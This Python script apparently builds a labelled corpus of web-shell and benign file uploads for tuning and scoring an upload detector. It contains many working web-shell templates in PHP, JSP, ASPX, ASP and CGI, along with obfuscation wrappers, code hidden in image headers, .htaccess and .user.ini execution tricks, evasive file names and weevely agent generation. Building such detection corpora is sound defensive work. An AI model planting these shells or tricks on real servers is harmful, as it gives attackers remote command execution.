#!/usr/bin/env python3
"""Builds the upload corpus: web shells and benign files as multipart file parts.

Writes tests/corpus/detect/upload-tune.jsonl and upload-report.jsonl, one file part
a line: {"id", "label": "shell"|"benign", "source", "name", "type", "data_b64"}.

Shells: agents made by weevely (each differs, so they are made fresh with a new
password each), and hand-written shells for PHP, JSP, ASPX, ASP, Perl and Python
CGI, rendered through the usual obfuscations, server configuration uploads, and
code behind image headers. Benign: real files of this machine (images, PDFs,
archives, SVG, XML, documentation, C headers, Python modules), cut to a small
sample each so the corpus stays small.

The split is deterministic: hand-written shells go to one side by their template,
so the report side holds templates that tuning never saw; weevely agents and
benign files alternate by a hash of their name. Only the tune side is for tuning.

Usage: upload_corpus.py [--agents N] [--agent-dir DIR] [--out DIR]
"""

import argparse
import base64
import glob
import gzip
import hashlib
import io
import json
import os
import random
import struct
import subprocess
import sys
import tempfile
import zipfile
import zlib
from concurrent.futures import ThreadPoolExecutor

SAMPLE_MAX = 12 * 1024  # bytes kept of each benign file
BENIGN_BUDGET = 2_400_000  # bytes of benign content in all


def side(key):
    return "tune" if hashlib.sha1(key.encode()).digest()[0] % 2 == 0 else "report"


# --- hand-written shells ---------------------------------------------------------

# Each template takes the request parameter name and gives the shell's code.
PHP = {
    "php-system-get": lambda p: f"system($_GET['{p}']);",
    "php-eval-post": lambda p: f"@eval($_POST['{p}']);",
    "php-shell-exec": lambda p: f"echo shell_exec($_REQUEST['{p}']);",
    "php-passthru-cookie": lambda p: f"passthru($_COOKIE['{p}']);",
    "php-var-func": lambda p: f"$f = $_GET['f']; $f($_GET['{p}']);",
    "php-assert": lambda p: f"assert($_POST['{p}']);",
    "php-backtick": lambda p: f"echo `$_GET[{p}]`;",
    "php-popen": lambda p: f"$h = popen($_GET['{p}'], 'r'); while (!feof($h)) echo fgets($h);",
    "php-proc-open": lambda p: (
        f"$d = array(1 => array('pipe', 'w')); $h = proc_open($_SERVER['HTTP_X_{p.upper()}'],"
        f" $d, $pipes); echo stream_get_contents($pipes[1]);"),
    "php-input": lambda p: "eval(file_get_contents('php://input'));",
    "php-preg-e": lambda p: f"preg_replace('/.*/e', $_POST['{p}'], '');",
    "php-headers": lambda p: f"$h = getallheaders(); eval($h['{p}']);",
    "php-call-user-func": lambda p: f"call_user_func($_GET['a'], $_GET['{p}']);",
    "php-superglobal-call": lambda p: f"$_POST['a']($_POST['{p}']);",
    "php-include": lambda p: f"include($_GET['{p}']);",
    "php-uploader": lambda p: f"file_put_contents($_GET['n'], $_POST['{p}']); echo 'ok';",
    "php-pcntl": lambda p: f"pcntl_exec('/bin/sh', array('-c', $_GET['{p}']));",
    "php-create-function": lambda p: f"$c = create_function('', $_POST['{p}']); $c();",
    "php-array-map": lambda p: f"array_map('system', array($_GET['{p}']));",
    "php-globals": lambda p: f"eval($GLOBALS['_POST']['{p}']);",
    "php-varvar": lambda p: f"$x = '_GET'; ${{'_GET'}}['a'](${{'_GET'}}['{p}']);",
    "php-exec-array": lambda p: f"exec($_REQUEST['{p}'], $out); echo implode(\"\\n\", $out);",
}


def php_plain(code):
    return f"<?php {code} ?>"


def php_b64(code):
    return "<?php eval(base64_decode('%s')); ?>" % base64.b64encode(code.encode()).decode()


def php_gz(code):
    packed = base64.b64encode(zlib.compress(code.encode())[2:-4]).decode()
    return "<?php @eval(gzinflate(base64_decode('%s'))); ?>" % packed


def php_rot13(code):
    table = str.maketrans("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz",
                          "NOPQRSTUVWXYZABCDEFGHIJKLMnopqrstuvwxyzabcdefghijklm")
    return "<?php eval(str_rot13('%s')); ?>" % code.translate(table).replace("'", "\\'")


def php_chr(code):
    # The function names become chr() chains.
    out = code
    for fn in ("system", "eval", "assert", "shell_exec", "passthru", "popen", "exec"):
        if fn + "(" in out and fn != "eval":
            chain = ".".join(f"chr({ord(c)})" for c in fn)
            return "<?php $f = %s; %s ?>" % (chain, out.replace(fn + "(", "$f(", 1))
    return php_plain(out)


def php_hex(code):
    for fn in ("system", "assert", "shell_exec", "passthru", "popen", "exec"):
        if fn + "(" in code:
            esc = "".join(f"\\x{ord(c):02x}" for c in fn)
            return '<?php $f = "%s"; %s ?>' % (esc, code.replace(fn + "(", "$f(", 1))
    return php_plain(code)


def php_junk(code):
    for fn in ("system", "assert", "shell_exec", "passthru", "popen", "exec"):
        if fn + "(" in code:
            junk = "#q"
            spread = junk.join(fn[i:i + 2] for i in range(0, len(fn), 2))
            return "<?php $f = str_replace('%s', '', '%s'); %s ?>" % (
                junk, spread, code.replace(fn + "(", "$f(", 1))
    return php_plain(code)


def php_concat(code):
    for fn in ("system", "assert", "shell_exec", "passthru", "popen", "exec"):
        if fn + "(" in code:
            half = len(fn) // 2
            return "<?php $f = '%s' . '%s'; %s ?>" % (fn[:half], fn[half:],
                                                     code.replace(fn + "(", "$f(", 1))
    return php_plain(code)


def php_spaced(code):
    return "<?php\n\n  " + code.replace("(", " (", 1) + "\n\n?>"


PHP_WRAPS = {
    "plain": php_plain,
    "base64": php_b64,
    "gzinflate": php_gz,
    "rot13": php_rot13,
    "chr": php_chr,
    "hex": php_hex,
    "junk": php_junk,
    "concat": php_concat,
    "spaced": php_spaced,
}

JSP = {
    "jsp-runtime": lambda p: (
        '<%@ page import="java.io.*" %>\n<% Process pr = Runtime.getRuntime().exec('
        f'request.getParameter("{p}")); BufferedReader r = new BufferedReader(new '
        'InputStreamReader(pr.getInputStream())); String l; while ((l = r.readLine()) != null) '
        'out.println(l); %>'),
    "jsp-processbuilder": lambda p: (
        f'<% ProcessBuilder b = new ProcessBuilder("sh", "-c", request.getParameter("{p}"));'
        ' b.redirectErrorStream(true); Process q = b.start(); %>'),
    "jsp-reflection": lambda p: (
        '<% Class c = Class.forName("java.l" + "ang.Run" + "time"); Object rt = '
        'c.getMethod("getRu" + "ntime").invoke(null); c.getMethod("ex" + "ec", String.class)'
        f'.invoke(rt, request.getParameter("{p}")); %>'),
    "jsp-classloader": lambda p: (
        '<%! class U extends ClassLoader { U(ClassLoader c) { super(c); } public Class g(byte[] b)'
        ' { return super.defineClass(b, 0, b.length); } } %><% byte[] k = java.util.Base64'
        '.getDecoder().decode(request.getReader().readLine()); new U(this.getClass()'
        '.getClassLoader()).g(k).newInstance().equals(pageContext); %>'),
    "jsp-scriptlet-tag": lambda p: (
        '<jsp:root xmlns:jsp="http://java.sun.com/JSP/Page" version="1.2"><jsp:scriptlet>'
        f'Runtime.getRuntime().exec(request.getParameter("{p}"));</jsp:scriptlet></jsp:root>'),
    "jsp-unicode": lambda p: (
        '<% \\u0052untime.getRuntime().exec(request.getParameter("' + p + '")); %>'),
    "jsp-header": lambda p: (
        f'<% String c = request.getHeader("X-{p}"); if (c != null) '
        '{ Runtime.getRuntime().exec(new String[] {"/bin/sh", "-c", c}); } %>'),
}

ASPX = {
    "aspx-process": lambda p: (
        '<%@ Page Language="C#" %>\n<% System.Diagnostics.Process.Start("cmd.exe", "/c " + '
        f'Request["{p}"]); %>'),
    "aspx-jscript-eval": lambda p: (
        f'<%@ Page Language="Jscript"%><%eval(Request.Item["{p}"],"unsafe");%>'),
    "aspx-assembly": lambda p: (
        '<%@ Page Language="C#" %><% System.Reflection.Assembly.Load(Convert.FromBase64String('
        f'Request.Form["{p}"])).CreateInstance("U").Equals(this); %>'),
    "aspx-script-block": lambda p: (
        '<%@ Page Language="C#" %>\n<script runat="server">\nvoid Page_Load(object s, EventArgs e)'
        ' {\n var i = new System.Diagnostics.ProcessStartInfo("cmd.exe", "/c " + '
        f'Request.QueryString["{p}"]);\n i.UseShellExecute = false;\n'
        ' System.Diagnostics.Process.Start(i);\n}\n</script>'),
    "aspx-headers": lambda p: (
        '<%@ Page Language="C#" %><% var psi = new System.Diagnostics.ProcessStartInfo();'
        f' psi.FileName = "cmd.exe"; psi.Arguments = "/c " + Request.Headers["X-{p}"];'
        ' System.Diagnostics.Process.Start(psi); %>'),
}

ASP = {
    "asp-eval": lambda p: f'<%eval request("{p}")%>',
    "asp-execute": lambda p: f'<%execute request("{p}")%>',
    "asp-wscript": lambda p: (
        '<% Set s = Server.CreateObject("WScript.Shell")\nSet x = s.Exec("cmd /c " & '
        f'Request.Form("{p}"))\nResponse.Write x.StdOut.ReadAll() %>'),
    "asp-executeglobal": lambda p: f'<% ExecuteGlobal Request.Item("{p}") %>',
}

CGI = {
    "perl-system": lambda p: (
        "#!/usr/bin/perl\nuse CGI;\nmy $q = CGI->new;\nprint $q->header;\n"
        f"system($q->param('{p}'));\n"),
    "perl-env": lambda p: (
        "#!/usr/bin/perl\nprint \"Content-Type: text/plain\\n\\n\";\n"
        "my $c = $ENV{'QUERY_STRING'};\n$c =~ s/%20/ /g;\nprint `$c`;\nsystem($ENV{'QUERY_STRING'});\n"),
    "python-cgi": lambda p: (
        "#!/usr/bin/env python3\nimport cgi, os\nform = cgi.FieldStorage()\n"
        f"print('Content-Type: text/plain\\n')\nos.system(form.getvalue('{p}'))\n"),
    "python-subprocess": lambda p: (
        "#!/usr/bin/env python3\nimport os, subprocess, urllib.parse\n"
        "q = urllib.parse.parse_qs(os.environ['QUERY_STRING'])\n"
        f"print(subprocess.check_output(q['{p}'][0], shell=True).decode())\n"),
    "python-flask": lambda p: (
        "from flask import Flask, request\napp = Flask(__name__)\n@app.route('/x')\n"
        f"def x():\n    return str(eval(request.args.get('{p}')))\n"),
    "sh-cgi": lambda p: (
        "#!/bin/sh\necho 'Content-Type: text/plain'\necho\n"
        "eval \"$(echo \"$QUERY_STRING\" | sed 's/+/ /g')\"\n"),
}

CONFIGS = {
    "htaccess-addtype": ".htaccess", "htaccess-sethandler": ".htaccess",
    "htaccess-prepend": ".htaccess", "htaccess-cgi": ".htaccess", "user-ini": ".user.ini",
}
CONFIG_TEXT = {
    "htaccess-addtype": "AddType application/x-httpd-php .jpg .png\n",
    "htaccess-sethandler": "<FilesMatch \"\\.gif$\">\n  SetHandler application/x-httpd-php\n</FilesMatch>\n",
    "htaccess-prepend": "php_value auto_prepend_file /var/www/uploads/a.gif\n",
    "htaccess-cgi": "Options +ExecCGI\nAddHandler cgi-script .txt .jpg\n",
    "user-ini": "auto_prepend_file=avatar.gif\n",
}

SCRIPT_NAMES = ["shell.php", "x.php.jpg", "x.jpg.php", "a.phtml", "x.asp;.jpg", "x.php.",
                "x.php ", "up.PhP5", "x.phar", "../../x.php", "x.php%00.jpg", "y.pht"]
BENIGN_NAMES = ["avatar.jpg", "notes.txt", "photo.png", "report.pdf", "data.bin", "cv.docx",
                "img.gif", "readme"]
BENIGN_TYPES = {"jpg": "image/jpeg", "png": "image/png", "gif": "image/gif", "pdf":
                "application/pdf", "txt": "text/plain", "docx": "application/octet-stream",
                "bin": "application/octet-stream", "": "application/octet-stream"}


def type_of(name):
    ext = name.rsplit(".", 1)[1].lower() if "." in name else ""
    return BENIGN_TYPES.get(ext, "application/octet-stream")


def small_png(rng):
    """A real PNG (a tiny one from the machine if there is one) with a text chunk."""
    files = sorted(glob.glob("/usr/share/icons/**/*.png", recursive=True))
    files = [f for f in files if os.path.getsize(f) < 2048]
    if files:
        with open(rng.choice(files), "rb") as f:
            return f.read()
    raw = b"\x00\xff\x00\x00" * 1
    ihdr = struct.pack(">IIBBBBB", 1, 1, 8, 2, 0, 0, 0)
    def chunk(t, d):
        return struct.pack(">I", len(d)) + t + d + struct.pack(">I", zlib.crc32(t + d))
    return (b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", ihdr) + chunk(b"IDAT", zlib.compress(raw))
            + chunk(b"IEND", b""))


def png_with_text(png, text):
    def chunk(t, d):
        return struct.pack(">I", len(d)) + t + d + struct.pack(">I", zlib.crc32(t + d))
    return png[:33] + chunk(b"tEXt", b"Comment\x00" + text) + png[33:]


def jpeg_with_comment(text):
    body = b"\xff\xd8\xff\xe0" + struct.pack(">H", 16) + b"JFIF\x00\x01\x01\x00\x00\x01\x00\x01\x00\x00"
    body += b"\xff\xfe" + struct.pack(">H", len(text) + 2) + text
    return body + bytes(range(256)) * 4 + b"\xff\xd9"


def hand_shells(rng):
    out = []
    params = ["cmd", "c", "x", "pass", "q", "z0", "a1"]

    def add(template, variant, name, data):
        out.append({"id": f"shell-{template}-{variant}", "label": "shell", "source": "hand",
                    "template": template, "name": name, "type": type_of(name), "data": data})

    for t, make in PHP.items():
        for w, wrap in PHP_WRAPS.items():
            code = make(rng.choice(params))
            text = wrap(code).encode()
            name = rng.choice(SCRIPT_NAMES + BENIGN_NAMES + BENIGN_NAMES)
            add(t, w, name, text)
        code = make(rng.choice(params))
        add(t, "gif-header", "avatar.gif", b"GIF89a\x01\x00\x01\x00\x80\x00\x00" + php_plain(code).encode())
        add(t, "png-text", "photo.png", png_with_text(small_png(rng), php_plain(code).encode()))
        add(t, "jpeg-comment", "me.jpg", jpeg_with_comment(php_plain(code).encode()))
    for family in (JSP, ASPX, ASP, CGI):
        for t, make in family.items():
            for i, name in enumerate(rng.sample(SCRIPT_NAMES + BENIGN_NAMES, 4)):
                ext = {"jsp": ".jsp", "asp": ".asp", "asx": ".aspx"}.get(t[:3], ".cgi")
                if i == 0:
                    name = "shell" + ext
                add(t, f"n{i}", name, make(rng.choice(params)).encode())
    for t, name in CONFIGS.items():
        add(t, "own-name", name, CONFIG_TEXT[t].encode())
        add(t, "other-name", "settings.txt", CONFIG_TEXT[t].encode())
    return out


# --- weevely ------------------------------------------------------------------------

def weevely_agents(count, agent_dir):
    if agent_dir:
        paths = sorted(glob.glob(os.path.join(agent_dir, "*.php")))
        return [open(p, "rb").read() for p in paths]
    env = dict(os.environ, PATH="/usr/bin:" + os.environ.get("PATH", ""))
    tmp = tempfile.mkdtemp()

    def one(i):
        path = os.path.join(tmp, f"a{i}.php")
        password = hashlib.sha1(f"agent{i}".encode()).hexdigest()[: 6 + i % 10]
        subprocess.run(["weevely", "generate", password, path], env=env,
                       stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, timeout=120)
        return open(path, "rb").read() if os.path.exists(path) else None

    with ThreadPoolExecutor(6) as pool:
        agents = [a for a in pool.map(one, range(count)) if a]
    return agents


# --- benign files ---------------------------------------------------------------------

def benign_files(rng):
    groups = [
        ("png", "/usr/share/**/*.png", "image/png", 180),
        ("gif", "/usr/share/**/*.gif", "image/gif", 30),
        ("jpg", "/usr/share/**/*.jpg", "image/jpeg", 5),
        ("ico", "/usr/share/**/*.ico", "image/x-icon", 5),
        ("pdf", "/usr/share/**/*.pdf", "application/pdf", 5),
        ("svg", "/usr/share/**/*.svg", "image/svg+xml", 80),
        ("xml", "/usr/share/**/*.xml", "text/xml", 60),
        ("jar", "/usr/share/**/*.jar", "application/java-archive", 20),
        ("gz", "/usr/share/doc/**/*.gz", "application/gzip", 30),
        ("doc", "/usr/share/doc/**/*.gz", "text/plain", 60),
        ("man", "/usr/share/man/man[1-8]/*.gz", "text/plain", 60),
        ("copyright", "/usr/share/doc/*/copyright", "text/plain", 40),
        ("header", "/usr/include/**/*.h", "text/x-chdr", 60),
        ("python", "/usr/lib/python3.11/*.py", "text/plain", 60),
    ]
    out = []
    for kind, pattern, ctype, count in groups:
        files = sorted(f for f in glob.glob(pattern, recursive=True)
                       if os.path.isfile(f) and not os.path.islink(f))
        for path in rng.sample(files, min(count, len(files))):
            with open(path, "rb") as f:
                data = f.read(SAMPLE_MAX * 4)
            name = os.path.basename(path)
            if kind in ("doc", "man"):
                try:
                    data = gzip.decompress(open(path, "rb").read())
                except (OSError, EOFError):
                    continue
                name = name[:-3] + ".txt"
            if kind == "python":
                # A .py name is refused whatever its content: the content is the test.
                name = name[:-3] + ".txt"
            out.append({"id": f"benign-{kind}-{name}-{hashlib.sha1(path.encode()).hexdigest()[:8]}",
                        "label": "benign", "source": path, "name": name, "type": ctype,
                        "data": data[:SAMPLE_MAX]})
    # Office-like archives made here: zipped XML, as documents and sheets are.
    for i in range(10):
        buf = io.BytesIO()
        with zipfile.ZipFile(buf, "w", zipfile.ZIP_DEFLATED) as z:
            z.writestr("[Content_Types].xml", '<?xml version="1.0"?><Types/>')
            z.writestr("word/document.xml", '<?xml version="1.0"?><w:document><w:body>'
                       + f"<w:p>Quarterly figures {i}: select, union and drop are words.</w:p>"
                       * (5 + i) + "</w:body></w:document>")
        out.append({"id": f"benign-office-{i}", "label": "benign", "source": "made",
                    "name": f"minutes-{i}.docx", "type":
                    "application/vnd.openxmlformats-officedocument.wordprocessingml.document",
                    "data": buf.getvalue()})
    # Keep within the budget, in a stable order.
    rng.shuffle(out)
    kept, total = [], 0
    for rec in out:
        if total + len(rec["data"]) > BENIGN_BUDGET:
            continue
        kept.append(rec)
        total += len(rec["data"])
    return kept


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--agents", type=int, default=300)
    ap.add_argument("--agent-dir")
    ap.add_argument("--out", default=os.path.join(os.path.dirname(__file__), "..", "tests",
                                                  "corpus", "detect"))
    args = ap.parse_args()
    rng = random.Random(20261216)
    records = hand_shells(rng)
    for i, data in enumerate(weevely_agents(args.agents, args.agent_dir)):
        records.append({"id": f"shell-weevely-{i:03d}", "label": "shell", "source": "weevely",
                        "template": f"weevely-{i}", "name": "agent.php" if i % 3 == 0 else
                        ["avatar.jpg", "notes.txt"][i % 2], "type": "", "data": data})
    records += benign_files(rng)
    os.makedirs(args.out, exist_ok=True)
    sides = {"tune": [], "report": []}
    for rec in records:
        key = rec.get("template") or rec["id"]
        sides[side(key)].append(rec)
    for name, recs in sides.items():
        recs.sort(key=lambda r: r["id"])
        with open(os.path.join(args.out, f"upload-{name}.jsonl"), "w") as f:
            for r in recs:
                r["type"] = r["type"] or type_of(r["name"])
                row = {"id": r["id"], "label": r["label"], "source": r["source"],
                       "name": r["name"], "type": r["type"],
                       "data_b64": base64.b64encode(r["data"]).decode()}
                f.write(json.dumps(row) + "\n")
        shells = sum(r["label"] == "shell" for r in recs)
        print(f"{name}: {shells} shells, {len(recs) - shells} benign", file=sys.stderr)


if __name__ == "__main__":
    main()
